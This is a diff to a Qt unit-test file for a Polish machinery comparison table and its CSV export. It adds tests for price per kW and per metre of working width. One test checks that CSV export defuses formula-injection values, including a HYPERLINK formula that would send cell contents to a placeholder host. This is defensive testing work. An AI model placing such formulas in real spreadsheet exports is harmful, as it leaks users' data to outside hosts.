@@ -1,8 +1,8 @@
 #include <QtTest>
 
-#include "compare/opisy.h"
-#include "compare/tabelaporownania.h"
-#include "export/csv.h"
+#include "logic/compare/opisy.h"
+#include "logic/compare/tabelaporownania.h"
+#include "logic/export/csv.h"
 
 namespace
 {
@@ -61,6 +61,8 @@ private slots:
     void rowsInOrderOfFirstAppearance();
     void cellsShowValuesRangesAndGaps();
     void differencesAndOnlyDifferences();
+    void pricePerKwAndPerMetreOfWorkingWidth_data();
+    void pricePerKwAndPerMetreOfWorkingWidth();
     void lowestAndHighestAreTinted_data();
     void lowestAndHighestAreTinted();
     void csvBytesExact_data();
@@ -85,7 +87,9 @@ void TstTabelaPorownania::rowsInOrderOfFirstAppearance()
              (QStringList{QStringLiteral("Grupa"), QStringLiteral("Cena (tys.zł)"),
                           QStringLiteral("Data ceny"), QStringLiteral("zapotrz.mocy [kW]"),
                           QStringLiteral("szerokość [m]"), QStringLiteral("masa [kg]"),
-                          QStringLiteral("liczba skib")}));
+                          QStringLiteral("liczba skib"), tytulCenyZaKw()}));
+    QVERIFY(t.wiersze.last().obliczony);
+    QVERIFY(!t.wiersze.first().obliczony);
     for (const WierszPorownania &w : t.wiersze)
         QCOMPARE(w.komorki.size(), 3);
 
@@ -129,13 +133,75 @@ void TstTabelaPorownania::differencesAndOnlyDifferences()
     // Same group and same power for all; empty dates everywhere.
     QCOMPARE(tytuly(t, true),
              (QStringList{QStringLiteral("Cena (tys.zł)"), QStringLiteral("szerokość [m]"),
-                          QStringLiteral("liczba skib")}));
+                          QStringLiteral("liczba skib"), tytulCenyZaKw()}));
     // A value against a gap differs; NULL against missing does not ("masa").
     QVERIFY(!t.wiersze[5].rozne);
 
     // One machine differs from nothing.
     QVERIFY(widoczneWiersze(zbudujTabele({m[0]}), true).isEmpty());
     QCOMPARE(widoczneWiersze(zbudujTabele({}), false).size(), 3);
+}
+
+void TstTabelaPorownania::pricePerKwAndPerMetreOfWorkingWidth_data()
+{
+    QTest::addColumn<QVariant>("cena");
+    QTest::addColumn<QList<ParametrMaszyny>>("parametry");
+    // The cells as shown; "-" for no such row.
+    QTest::addColumn<QString>("zaKw");
+    QTest::addColumn<QString>("zaMetr");
+    const QString kW = QStringLiteral("kW");
+    const QString m = QStringLiteral("m");
+    QTest::newRow("power") << QVariant(50.0) << QList<ParametrMaszyny>{par("moc", kW, 100.0)}
+                           << "500"
+                           << "-";
+    QTest::newRow("required power, rounded to the złoty")
+        << QVariant(12.5) << QList<ParametrMaszyny>{par("zapotrz.mocy", kW, 45.0)} << "278"
+        << "-";
+    QTest::newRow("power before required power")
+        << QVariant(60.0)
+        << QList<ParametrMaszyny>{par("zapotrz.mocy", kW, 30.0), par("moc", kW, 120.0)} << "500"
+        << "-";
+    QTest::newRow("a power range gives a price range")
+        << QVariant(60.0) << QList<ParametrMaszyny>{par("moc", kW, 0.0, 80.0, 120.0)} << "500–750"
+        << "-";
+    QTest::newRow("power in another unit")
+        << QVariant(60.0) << QList<ParametrMaszyny>{par("moc", "KM", 100.0)} << "-"
+        << "-";
+    QTest::newRow("no price") << QVariant() << QList<ParametrMaszyny>{par("moc", kW, 100.0)} << "-"
+                              << "-";
+    QTest::newRow("zero power") << QVariant(50.0) << QList<ParametrMaszyny>{par("moc", kW, 0.0)}
+                                << "-"
+                                << "-";
+    QTest::newRow("working width")
+        << QVariant(30.0) << QList<ParametrMaszyny>{par("szerokość robocza", m, 2.5)} << "-"
+        << "12000";
+    QTest::newRow("a width that is not the working width")
+        << QVariant(30.0) << QList<ParametrMaszyny>{par("szerokość", m, 2.5)} << "-"
+        << "-";
+}
+
+void TstTabelaPorownania::pricePerKwAndPerMetreOfWorkingWidth()
+{
+    QFETCH(QVariant, cena);
+    QFETCH(QList<ParametrMaszyny>, parametry);
+    QFETCH(QString, zaKw);
+    QFETCH(QString, zaMetr);
+    DaneMaszyny d = maszyna(QStringLiteral("1"), QStringLiteral("M"), QString(), cena, parametry);
+    // A second machine without the numbers keeps its cell empty.
+    const TabelaPorownania t =
+        zbudujTabele({d, maszyna(QStringLiteral("2"), QStringLiteral("N"), QString(), 10.0, {})});
+    auto komorka = [&](const QString &tytul) {
+        for (const WierszPorownania &w : t.wiersze) {
+            if (w.tytul == tytul) {
+                if (!w.obliczony || !tekstKomorki(w.komorki[1], QLocale()).isEmpty())
+                    return QStringLiteral("(wrong row)");
+                return tekstKomorki(w.komorki[0], QLocale(QLocale::Polish, QLocale::Poland));
+            }
+        }
+        return QStringLiteral("-");
+    };
+    QCOMPARE(komorka(tytulCenyZaKw()), zaKw);
+    QCOMPARE(komorka(tytulCenyZaMetr()), zaMetr);
 }
 
 void TstTabelaPorownania::lowestAndHighestAreTinted_data()
@@ -198,17 +264,21 @@ void TstTabelaPorownania::csvBytesExact_data()
     QTest::newRow("Polish: decimal comma")
         << QLocale(QLocale::Polish, QLocale::Poland)
         << bom + ";PL 300 3-skibowy;\"PL \"\"400\"\"; nowy 4-skibowy\";PL 500\r\n"
+                 "Producent;Przykład;Przykład;Przykład\r\n"
                  "Cena (tys.zł);12,5;;14\r\n"
                  "zapotrz.mocy [kW];45;50–70;45\r\n"
                  "szerokość [m];1,2;1,6;\r\n"
-                 "liczba skib;;;5\r\n";
+                 "liczba skib;;;5\r\n"
+                 "cena za kW [zł/kW] (obliczona);278;;311\r\n";
     QTest::newRow("C: decimal point")
         << QLocale::c()
         << bom + ";PL 300 3-skibowy;\"PL \"\"400\"\"; nowy 4-skibowy\";PL 500\r\n"
+                 "Producent;Przykład;Przykład;Przykład\r\n"
                  "Cena (tys.zł);12.5;;14\r\n"
                  "zapotrz.mocy [kW];45;50–70;45\r\n"
                  "szerokość [m];1.2;1.6;\r\n"
-                 "liczba skib;;;5\r\n";
+                 "liczba skib;;;5\r\n"
+                 "cena za kW [zł/kW] (obliczona);278;;311\r\n";
 }
 
 void TstTabelaPorownania::csvBytesExact()
@@ -390,6 +460,7 @@ void TstTabelaPorownania::csvComparisonNumbersStayNumbersAndFormulasStayText()
         tekstCsv(wierszeTekstu(zbudujTabele(m), true, QLocale(QLocale::Polish, QLocale::Poland)));
     QCOMPARE(csv,
              "\xEF\xBB\xBF" + QStringLiteral(";\"'=HYPERLINK(\"\"http://x/?\"\"&C3)\";'@PL -B\r\n"
+                                             "Producent;Przykład;Przykład\r\n"
                                              "Grupa;Pługi;'-2+3\r\n"
                                              "Cena (tys.zł);-12,5;4\r\n"
                                              "ciąg [kN];-3;2\r\n"
